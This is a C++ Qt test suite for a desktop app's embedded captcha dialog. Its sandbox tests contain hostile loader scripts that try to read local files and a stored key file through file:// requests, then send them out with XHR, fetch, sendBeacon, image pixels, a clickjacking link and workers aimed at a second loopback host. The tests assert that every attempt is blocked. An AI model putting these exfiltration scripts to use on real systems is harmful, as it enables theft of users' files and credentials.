// The captcha dialog over the installed captcha page with a stand-in of the
// service's loader on the loopback server: solved, closed, the service's
// error, a loader that does not load and a service that never gets ready;
// a hostile loader that tries to read local files and post them, to open
// workers or a new window; the loader's address rules; the sign-in
// manager's page address, reuse and relay, and a captcha that does not load.
// What the page reaches by sockets, frames and WebRTC in the captcha
// program's engine: tst_captchaprogram.
#include "accounttest.h"
#include "ccaptchaprocess.h"
#include "ccaptchawidget.h"
#include "klloginmgr.h"
#include "klsubwinmanager.h"
#include "logcapture.h"
#include "subbridge.h"
#include "testmain.h"
#include "webtest.h"

#include "kldataprotection.h"
#include "klconfigmanager.h"
#include "klpath.h"
#include "kltoastex.h"

#include <QDesktopServices>
#include <QPointer>
#include <QSettings>
#include <QTcpSocket>
#include <QTemporaryDir>

using namespace AccountTest;

namespace {

const char* const kAppId = "0123456789abcdef0123456789abcdef";

// Loader stand-ins: each defines the service's entry point its own way.
const char* const kSolves =
    "function initNECaptcha(o, ok, fail) { window.lastOptions = o;"
    " ok({ popUp: function () { o.onVerify(null, { validate: 'validated-1' }); } }); }";
const char* const kCloses =
    "function initNECaptcha(o, ok, fail) { ok({ popUp: function () { o.onClose(); } }); }";
const char* const kFails = "function initNECaptcha(o, ok, fail) { fail('no service'); }";
const char* const kNeverReady = "function initNECaptcha(o, ok, fail) { }";
const char* const kLate =
    "function initNECaptcha(o, ok, fail) { setTimeout(function () {"
    " ok({ popUp: function () { o.onVerify(null, { validate: 'late-1' }); } }); }, 1000); }";

}

// Receives the addresses the system browser would open.
class BrowserStandIn : public QObject
{
    Q_OBJECT
public:
    QList<QUrl> opened;
public slots:
    void open(const QUrl& url) { opened << url; }
};

class TestCaptcha : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void init();
    void flows_data();
    void flows();
    void lateInstance();
    void languageOptions_data();
    void languageOptions();
    void channelPublishesTwoSlots();
    void pageAddress_data();
    void pageAddress();
    void managerReusesAndRelays();
    void failedLoadAsksForNoCode_data();
    void failedLoadAsksForNoCode();
    void newWindowLinkOpensNothing();
    void hostileLoaderReadsAndPostsNothing();
    void loaderAddress_data();
    void loaderAddress();
    void validationHostAddress_data();
    void validationHostAddress();
    void validationHostGetsNothingOverPlainHttp();
    void sharedAndServiceWorkersDoNotStart();

private:
    void serveLoader(const char* script);
    // Serves the loader script, shows the dialog over it and waits until the
    // script has reported to the loader's host.
    std::unique_ptr<CCaptchaWidget> showUntilReport(const QString& script);
    QString pageUrl() const { return KLLoginMgr::captchaPageUrl(QString::fromLatin1(SubBridge::kCaptchaPage)); }

    std::unique_ptr<HttpTestServer> m_server;
    BrowserStandIn m_browser;
};

void TestCaptcha::initTestCase()
{
    QSettings paths(QSettings::IniFormat, QSettings::UserScope, QStringLiteral("kalv"), QStringLiteral("ferrow"));
    paths.setValue(QStringLiteral("Paths/resPath"), QStringLiteral(FERROW_WEBRES_DIR "/.."));
    paths.sync();
    Kalvo::KLConfigManager::instance()->setLayerValue("captcha/appId", kAppId);
    QDesktopServices::setUrlHandler("https", &m_browser, "open");
    QDesktopServices::setUrlHandler("http", &m_browser, "open");
    CCaptchaProcess::setProgram(QStringLiteral(FERROW_CAPTCHA_PROGRAM));
}

void TestCaptcha::init()
{
    m_server.reset(new HttpTestServer);
    QVERIFY(m_server->listen());
    Kalvo::KLConfigManager::instance()->setLayerValue("captcha/loaderHost", m_server->baseUrl());
}

void TestCaptcha::serveLoader(const char* script)
{
    HttpTestServer::Reply reply;
    reply.body = script;
    reply.headers << qMakePair(QByteArray("Content-Type"), QByteArray("application/javascript"));
    m_server->setReply("GET", "/load.min.js", reply);
}

std::unique_ptr<CCaptchaWidget> TestCaptcha::showUntilReport(const QString& script)
{
    serveLoader(script.toUtf8().constData());
    m_server->setReply("POST", "/report", HttpTestServer::Reply{200, "{}", {}, 0});
    auto dialog = std::make_unique<CCaptchaWidget>(pageUrl());
    dialog->setCallScript("showCaptcha()");
    dialog->show();
    if (!QTest::qWaitFor([this] { return !requestsTo(*m_server, "/report").isEmpty(); }, 30000))
        return nullptr;
    return dialog;
}

void TestCaptcha::flows_data()
{
    QTest::addColumn<QByteArray>("loader");   // empty: nothing served (404)
    QTest::addColumn<QStringList>("codes");   // captchaCodeGet values
    QTest::newRow("solved") << QByteArray(kSolves) << QStringList{"validated-1"};
    QTest::newRow("closed") << QByteArray(kCloses) << QStringList();
    QTest::newRow("service error") << QByteArray(kFails) << QStringList{"error"};
    QTest::newRow("loader not loaded") << QByteArray() << QStringList{"load_failed"};
    QTest::newRow("never ready") << QByteArray(kNeverReady) << QStringList{"load_failed"};
}

// Every road ends with the dialog closed: captchaViewClosed first, then the
// value when there is one.
void TestCaptcha::flows()
{
    QFETCH(QByteArray, loader);
    QFETCH(QStringList, codes);
    if (!loader.isEmpty())
        serveLoader(loader.constData());
    LogCapture logs;
    QPointer<CCaptchaWidget> dialog = new CCaptchaWidget(pageUrl());
    dialog->setCallScript("showCaptcha()");
    QList<QString> order;
    connect(dialog, &CCaptchaWidget::captchaViewClosed, this, [&order] { order << QStringLiteral("closed"); });
    connect(dialog, &CCaptchaWidget::captchaCodeGet, this, [&order](const QString& code) { order << code; });
    dialog->show();
    QTRY_VERIFY_WITH_TIMEOUT(!order.isEmpty(), 20000);
    QTest::qWait(50);
    QCOMPARE(order, QList<QString>{QStringLiteral("closed")} + codes);
    QVERIFY(!dialog->isVisible());
    if (QByteArray(QTest::currentDataTag()) == "loader not loaded")
        QVERIFY(dialog->checksRun() < CCaptchaWidget::kMaxChecks);
    if (QByteArray(QTest::currentDataTag()) == "never ready") {
        QCOMPARE(dialog->checksRun(), CCaptchaWidget::kMaxChecks);
        QVERIFY(!logs.lineWith("captchaIns not ready after max retries").isEmpty());
    }
    delete dialog;
}

// An instance made late is used at the first check after it exists.
void TestCaptcha::lateInstance()
{
    serveLoader(kLate);
    CCaptchaWidget dialog(pageUrl());
    dialog.setCallScript("showCaptcha()");
    QSignalSpy code(&dialog, &CCaptchaWidget::captchaCodeGet);
    dialog.show();
    QVERIFY(code.wait(15000));
    QCOMPARE(code.first().first().toString(), QStringLiteral("late-1"));
    QVERIFY(dialog.checksRun() > 1);
    QVERIFY(dialog.checksRun() < CCaptchaWidget::kMaxChecks);
}

void TestCaptcha::languageOptions_data()
{
    QTest::addColumn<QString>("language");
    QTest::addColumn<bool>("langOption");
    QTest::newRow("Chinese") << "zh-CN" << false;
    QTest::newRow("German") << "de-DE" << true;
}

// The loader's address always carries the language; the options only when
// it is not Chinese.
void TestCaptcha::languageOptions()
{
    QFETCH(QString, language);
    QFETCH(bool, langOption);
    const QString script = CWebInteractionContext::loaderScript(language);
    QCOMPARE(script.contains(QStringLiteral("lang: \"%1\",").arg(language)), langOption);
    QVERIFY(script.contains(m_server->baseUrl() + "/load.min.js?lang=" + language));
    QVERIFY(script.contains(kAppId));
}

void TestCaptcha::channelPublishesTwoSlots()
{
    serveLoader(kNeverReady);
    CCaptchaWidget dialog(pageUrl());
    dialog.show();
    QSignalSpy loaded(dialog.webView(), &QWebEngineView::loadFinished);
    QVERIFY(loaded.wait(15000));
    QTRY_VERIFY(WebTest::js(dialog.webView(), "typeof webobj.onGetValidateCode === 'function' && pendingCalls.length === 0").toBool());
    for (const char* name : {"jscallme", "onMsg", "setLang", "removeHelpButton"})
        QVERIFY2(!WebTest::js(dialog.webView(), QStringLiteral("typeof webobj.%1 === 'function'").arg(name)).toBool(), name);
    QVERIFY(WebTest::js(dialog.webView(), "typeof webobj.onCloseCaptchaWindow === 'function'").toBool());
}

void TestCaptcha::pageAddress_data()
{
    QTest::addColumn<QString>("path");
    QTest::addColumn<QString>("expected");
    QTest::newRow("drive letter") << "C:/pages/captcha.html" << "file:///C:/pages/captcha.html";
    QTest::newRow("resource page") << "/webres/html/captcha_show.html"
                                   << QUrl::fromLocalFile(QDir::cleanPath(FERROW_WEBRES_DIR "/html/captcha_show.html")).toString();
}

void TestCaptcha::pageAddress()
{
    QFETCH(QString, path);
    QFETCH(QString, expected);
    QCOMPARE(QUrl(KLLoginMgr::captchaPageUrl(path)).adjusted(QUrl::NormalizePathSegments).toString(),
             QUrl(expected).adjusted(QUrl::NormalizePathSegments).toString());
}

// A second request while the dialog is open reuses it; a solved captcha
// reaches the bridge as the code request.
void TestCaptcha::managerReusesAndRelays()
{
    serveLoader(kSolves);
    KLLoginMgr mgr;
    klSubWinManager::instance()->connectLoginMgr(&mgr);
    SubBridge* bridge = klSubWinManager::instance()->subBridge();
    QSignalSpy getCode(bridge, &SubBridge::getCode);
    QSignalSpy relayed(&mgr, &KLLoginMgr::sig_closeVerificationCodeView);
    m_server->setReply("GET", "/load.min.js", HttpTestServer::Reply{200, kSolves, {}, 3000});
    QVERIFY(mgr.showCaptchaWindow(QString::fromLatin1(SubBridge::kCaptchaPage)));
    QPointer<CCaptchaProcess> first = mgr.captchaDialog();
    QVERIFY(first);
    QCOMPARE(first->callScript(), QStringLiteral("showCaptcha()"));
    QVERIFY(first->isRunning());
    QVERIFY(mgr.showCaptchaWindow(QString::fromLatin1(SubBridge::kCaptchaPage)));
    QCOMPARE(mgr.captchaDialog(), first.data());
    QVERIFY(getCode.wait(20000));
    QCOMPARE(relayed.count(), 2);
    QCOMPARE(relayed.at(0).first().toString(), QString());
    QCOMPARE(relayed.at(1).first().toString(), QStringLiteral("validated-1"));
    QCOMPARE(bridge->captchaValidate(), QStringLiteral("validated-1"));
    QTRY_VERIFY(!first);
    QVERIFY(!mgr.captchaDialog());
}

// A link over the captcha that asks for a new window, nearly invisible, to
// another host: a click in the captcha opens nothing, here or in the
// system browser, and the other host gets nothing.
void TestCaptcha::newWindowLinkOpensNothing()
{
    HttpTestServer other;
    QVERIFY(other.listen());
    serveLoader(kNeverReady);
    CCaptchaWidget dialog(pageUrl());
    dialog.show();
    QSignalSpy loaded(dialog.webView(), &QWebEngineView::loadFinished);
    QVERIFY(loaded.wait(15000));
    m_browser.opened.clear();
    const QString exfil = other.baseUrl() + QStringLiteral("/exfil?data=secret");
    WebTest::js(dialog.webView(),
                QStringLiteral("var a = document.createElement('a'); a.href = '%1';"
                               " a.target = '_blank'; a.textContent = 'captcha';"
                               " a.style = 'position:fixed;left:0;top:0;width:360px;height:310px;display:block;"
                               "z-index:99;opacity:0.01';"
                               " document.body.appendChild(a); true").arg(exfil));
    QSignalSpy refused(dialog.webView(), &CCaptchaWebEngineView::newWindowRefused);
    QWidget* content = dialog.webView()->focusProxy();
    QVERIFY(content);
    QTest::mouseMove(content, QPoint(180, 150));
    QTRY_COMPARE(dialog.webView()->hoveredLink(), QUrl(exfil));
    QTest::mouseClick(content, Qt::LeftButton, Qt::NoModifier, QPoint(180, 150));
    QVERIFY(refused.wait(10000));
    QTest::qWait(500);
    QCOMPARE(m_browser.opened, QList<QUrl>());
    QCOMPARE(other.requests().size(), 0);
    QVERIFY(dialog.webView()->url().scheme() != QLatin1String("file"));
    QVERIFY(dialog.webView()->url().host() != QUrl(other.baseUrl()).host()
            || dialog.webView()->url().port() != other.port());
}

void TestCaptcha::failedLoadAsksForNoCode_data()
{
    QTest::addColumn<QByteArray>("loader");   // empty: nothing served (404)
    QTest::newRow("loader not loaded") << QByteArray();
    QTest::newRow("service error") << QByteArray(kFails);
}

// A captcha that does not load ends there: no code is asked for, nothing
// goes to the service as a validation value, and the user is told.
void TestCaptcha::failedLoadAsksForNoCode()
{
    QFETCH(QByteArray, loader);
    if (!loader.isEmpty())
        serveLoader(loader.constData());
    KLLoginMgr mgr;
    klSubWinManager::instance()->connectLoginMgr(&mgr);
    SubBridge* bridge = klSubWinManager::instance()->subBridge();
    QSignalSpy getCode(bridge, &SubBridge::getCode);
    QSignalSpy toast(bridge, &SubBridge::sig_showToast);
    QSignalSpy relayed(&mgr, &KLLoginMgr::sig_closeVerificationCodeView);
    QVERIFY(mgr.showCaptchaWindow(QString::fromLatin1(SubBridge::kCaptchaPage)));
    QTRY_COMPARE_WITH_TIMEOUT(relayed.count(), 2, 20000);
    QTest::qWait(50);
    QCOMPARE(getCode.count(), 0);
    QCOMPARE(bridge->captchaValidate(), QString());
    QCOMPARE(toast.count(), 1);
    QCOMPARE(toast.first().at(0).toString(), klSubWinManager::tr("cut_CaptchaNotLoaded"));
    QCOMPARE(toast.first().at(1).value<Kalvo::KLToastEx::ToastType>(), Kalvo::KLToastEx::Error);
    QTRY_VERIFY(!mgr.captchaDialog());
}

// A loader of the loader's host that tries every way to read a local file
// (the stored sign-in's key file and a file of the user's) and to send what
// it finds, to its own host and to another: nothing is read, nothing goes to
// another host, and the page is no local file.
void TestCaptcha::hostileLoaderReadsAndPostsNothing()
{
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    const QByteArray marker = "MARKER-OF-A-LOCAL-FILE-7f3a";
    const QString localFile = folder.filePath("notes.txt");
    {
        QFile file(localFile);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(marker);
    }
    QVERIFY(!KLDataProtection::protect("make the key").isEmpty());
    QFile keyFile(KLDataProtection::keyFilePath());
    QVERIFY(keyFile.open(QIODevice::ReadOnly));
    const QByteArray key = keyFile.readAll();
    QVERIFY(key.size() >= 16);
    HttpTestServer other;
    QVERIFY(other.listen());
    const QString script = QStringLiteral(R"JS(
        (function () {
            var loader = %1, other = %2, paths = [%3, %4, '/etc/hostname'];
            var results = [];
            function send(base, what) {
                try { var x = new XMLHttpRequest(); x.open('POST', base + '/steal', false); x.send(what); } catch (e) {}
                try { fetch(base + '/steal', { method: 'POST', body: what, mode: 'no-cors' }); } catch (e) {}
                try { navigator.sendBeacon(base + '/beacon', what); } catch (e) {}
                var i = new Image(); i.src = base + '/pixel?d=' + encodeURIComponent(what);
            }
            function xhrRead(path) {
                try {
                    var x = new XMLHttpRequest(); x.open('GET', 'file://' + path, false); x.send();
                    return 'read:' + x.responseText;
                } catch (e) { return 'refused'; }
            }
            paths.forEach(function (path) {
                var text = xhrRead(path);
                results.push(text.indexOf('read:') === 0 ? 'xhr-read' : 'xhr-refused');
                send(loader, text); send(other, text);
                fetch('file://' + path).then(function (r) { return r.text(); })
                    .then(function (t) { results.push('fetch-read'); send(loader, t); send(other, t); },
                          function () { results.push('fetch-refused'); });
                var frame = document.createElement('iframe');
                frame.src = 'file://' + path;
                frame.onload = function () {
                    try { var t = frame.contentDocument.body.innerText; results.push('frame-read'); send(loader, t); }
                    catch (e) { results.push('frame-refused'); }
                };
                document.body.appendChild(frame);
            });
            var form = document.createElement('form');
            form.method = 'POST'; form.action = other + '/form';
            document.body.appendChild(form);
            try { form.submit(); } catch (e) {}
            try { window.open('file://' + paths[0]); } catch (e) {}
            setTimeout(function () {
                var x = new XMLHttpRequest(); x.open('POST', loader + '/report', false);
                x.send(JSON.stringify(results));
            }, 1500);
            window.initNECaptcha = function (o, ok, fail) {
                setTimeout(function () {
                    ok({ popUp: function () { o.onVerify(null, { validate: 'after-the-attempts' }); } });
                }, 2000);
            };
        })();
    )JS").arg(QStringLiteral("'%1'").arg(m_server->baseUrl()), QStringLiteral("'%1'").arg(other.baseUrl()),
              QStringLiteral("'%1'").arg(localFile), QStringLiteral("'%1'").arg(KLDataProtection::keyFilePath()));
    serveLoader(script.toUtf8().constData());
    m_server->setReply("POST", "/report", HttpTestServer::Reply{200, "{}", {}, 0});
    CCaptchaWidget dialog(pageUrl());
    dialog.setCallScript("showCaptcha()");
    QSignalSpy code(&dialog, &CCaptchaWidget::captchaCodeGet);
    dialog.show();
    QTRY_VERIFY_WITH_TIMEOUT(!requestsTo(*m_server, "/report").isEmpty(), 20000);
    QTest::qWait(500);

    // the page's origin is the loader's, no local file
    QCOMPARE(WebTest::js(dialog.webView(), "location.origin").toString(), m_server->baseUrl());
    QCOMPARE(other.requests().size(), 0);
    QVERIFY(dialog.blockedRequests() > 0);
    QByteArray report;
    for (const HttpTestServer::Request& request : m_server->requests()) {
        for (const QByteArray& secret : {marker, key, key.toHex(), key.toBase64()}) {
            QVERIFY2(!request.body.contains(secret), qPrintable(request.path));
            QVERIFY2(!QUrl::fromPercentEncoding(request.path.toUtf8()).toUtf8().contains(secret),
                     qPrintable(request.path));
        }
        if (request.path == QLatin1String("/report"))
            report = request.body;
    }
    // The script ran to its end and could still reach its own host.
    const QJsonArray results = QJsonDocument::fromJson(report).array();
    QVERIFY2(!results.isEmpty(), report.constData());
    for (const QJsonValue& result : results)
        QVERIFY2(result.toString().endsWith(QLatin1String("refused")), report.constData());
    // the loader was added once, and the captcha still works
    QCOMPARE(requestsTo(*m_server, "/report").size(), 1);
    QTRY_COMPARE(code.count(), 1);
    QCOMPARE(code.first().first().toString(), QStringLiteral("after-the-attempts"));
}

void TestCaptcha::loaderAddress_data()
{
    QTest::addColumn<QString>("host");
    QTest::addColumn<bool>("taken");
    QTest::newRow("https") << "https://cstatic.example.com" << true;
    QTest::newRow("http on loopback") << "http://127.0.0.1:8123" << true;
    QTest::newRow("http elsewhere") << "http://cstatic.example.com" << false;
    QTest::newRow("local file") << "file:///tmp/loader" << false;
    QTest::newRow("other scheme") << "ftp://cstatic.example.com" << false;
}

// The loader comes over https from the configured host (http only on a
// loopback address); the page reaches that host and the validation hosts.
void TestCaptcha::loaderAddress()
{
    QFETCH(QString, host);
    QFETCH(bool, taken);
    Kalvo::KLConfigManager* config = Kalvo::KLConfigManager::instance();
    config->setLayerValue("captcha/loaderHost", host);
    config->setLayerValue("captcha/validationHosts", "c.example.com, d.example.com");
    QCOMPARE(!CWebInteractionContext::loaderUrl("en").isEmpty(), taken);
    if (taken) {
        QVERIFY(CWebInteractionContext::loaderUrl("en").startsWith(host + "/load.min.js"));
        QVERIFY(CCaptchaWidget::isAllowedAddress(QUrl(host + "/api/x")));
        QCOMPARE(CCaptchaWidget::pageOrigin().host(), QUrl(host).host());
    } else {
        QCOMPARE(CCaptchaWidget::pageOrigin(), QUrl("about:blank"));
    }
    QVERIFY(CCaptchaWidget::isAllowedAddress(QUrl("https://c.example.com/check")));
    QVERIFY(CCaptchaWidget::isAllowedAddress(QUrl("https://D.example.com/check")));
    QVERIFY(!CCaptchaWidget::isAllowedAddress(QUrl("http://c.example.com/check")));
    QVERIFY(!CCaptchaWidget::isAllowedAddress(QUrl("https://e.example.com/check")));
    QVERIFY(!CCaptchaWidget::isAllowedAddress(QUrl("file:///etc/hostname")));
    QVERIFY(!CCaptchaWidget::isAllowedAddress(QUrl::fromLocalFile(KLDataProtection::keyFilePath())));
    config->setLayerValue("captcha/validationHosts", QString());
}

void TestCaptcha::validationHostAddress_data()
{
    QTest::addColumn<QString>("address");
    QTest::addColumn<bool>("allowed");
    QTest::newRow("https") << "https://c.example.com/check" << true;
    QTest::newRow("https, other port") << "https://c.example.com:8443/check" << true;
    QTest::newRow("https, loopback") << "https://localhost:8443/check" << true;
    QTest::newRow("plain http") << "http://c.example.com/check" << false;
    QTest::newRow("plain http, loopback name") << "http://localhost:8123/check" << false;
    QTest::newRow("plain http, loopback address") << "http://127.0.0.2:8123/check" << false;
    QTest::newRow("WebSocket scheme") << "wss://c.example.com/check" << false;
}

// A validation host is reached over https only, a loopback one too (plain
// http is the loopback loader's alone).
void TestCaptcha::validationHostAddress()
{
    QFETCH(QString, address);
    QFETCH(bool, allowed);
    Kalvo::KLConfigManager* config = Kalvo::KLConfigManager::instance();
    config->setLayerValue("captcha/validationHosts", "c.example.com localhost 127.0.0.2");
    QCOMPARE(CCaptchaWidget::isAllowedAddress(QUrl(address)), allowed);
    config->setLayerValue("captcha/validationHosts", QString());
}

// A validation host on a loopback address is still reached over https
// only: the page's pictures, scripts, frames, requests and sockets to it
// over plain http all stay away.
void TestCaptcha::validationHostGetsNothingOverPlainHttp()
{
    HttpTestServer validation;
    QVERIFY(validation.listen());
    Kalvo::KLConfigManager::instance()->setLayerValue("captcha/validationHosts", "localhost");
    const QString script = QStringLiteral(R"JS(
        (function () {
            var plain = 'http://localhost:' + %1;
            new Image().src = plain + '/pixel.png';
            var s = document.createElement('script'); s.src = plain + '/check.js'; document.head.appendChild(s);
            var f = document.createElement('iframe'); f.src = plain + '/frame.html'; document.body.appendChild(f);
            try { fetch(plain + '/fetch'); } catch (e) {}
            try { new WebSocket('ws://localhost:' + %1 + '/ws'); } catch (e) {}
            setTimeout(function () {
                var x = new XMLHttpRequest(); x.open('POST', %2 + '/report', false); x.send('done');
            }, 1500);
            window.initNECaptcha = function (o, ok, fail) { ok({ popUp: function () { o.onClose(); } }); };
        })();
    )JS").arg(validation.port()).arg(QStringLiteral("'%1'").arg(m_server->baseUrl()));
    const auto dialog = showUntilReport(script);
    Kalvo::KLConfigManager::instance()->setLayerValue("captcha/validationHosts", QString());
    QVERIFY(dialog);
    QCOMPARE(validation.requests().size(), 0);
    QVERIFY(dialog->blockedRequests() >= 2);
}

// A shared or a service worker would run without the page's guard and
// content policy: neither script is fetched, and the other host the shared
// worker's script names gets nothing.
void TestCaptcha::sharedAndServiceWorkersDoNotStart()
{
    HttpTestServer other;
    QVERIFY(other.listen());
    const QString worker = QStringLiteral("new WebSocket('ws://127.0.0.1:%1/ws-from-worker');"
                                          " fetch('%2/fetch-from-worker', { mode: 'no-cors' });")
                               .arg(other.port()).arg(other.baseUrl());
    for (const char* path : {"/shared.js", "/service.js"}) {
        HttpTestServer::Reply reply;
        reply.body = worker.toUtf8();
        reply.headers << qMakePair(QByteArray("Content-Type"), QByteArray("application/javascript"));
        m_server->setReply("GET", QString::fromLatin1(path), reply);
    }
    const QString script = QStringLiteral(R"JS(
        (function () {
            var loader = %1;
            try { new SharedWorker(loader + '/shared.js'); } catch (e) {}
            try { navigator.serviceWorker.register('/service.js').catch(function () {}); } catch (e) {}
            setTimeout(function () {
                var x = new XMLHttpRequest(); x.open('POST', loader + '/report', false); x.send('done');
            }, 3000);
            window.initNECaptcha = function (o, ok, fail) { ok({ popUp: function () { o.onClose(); } }); };
        })();
    )JS").arg(QStringLiteral("'%1'").arg(m_server->baseUrl()));
    const auto dialog = showUntilReport(script);
    QVERIFY(dialog);
    QCOMPARE(requestsTo(*m_server, "/shared.js").size(), 0);
    QCOMPARE(requestsTo(*m_server, "/service.js").size(), 0);
    QCOMPARE(other.requests().size(), 0);
    QVERIFY(dialog->blockedRequests() >= 1);
}

FERROW_TEST_MAIN(TestCaptcha)
#include "tst_captcha.moc"
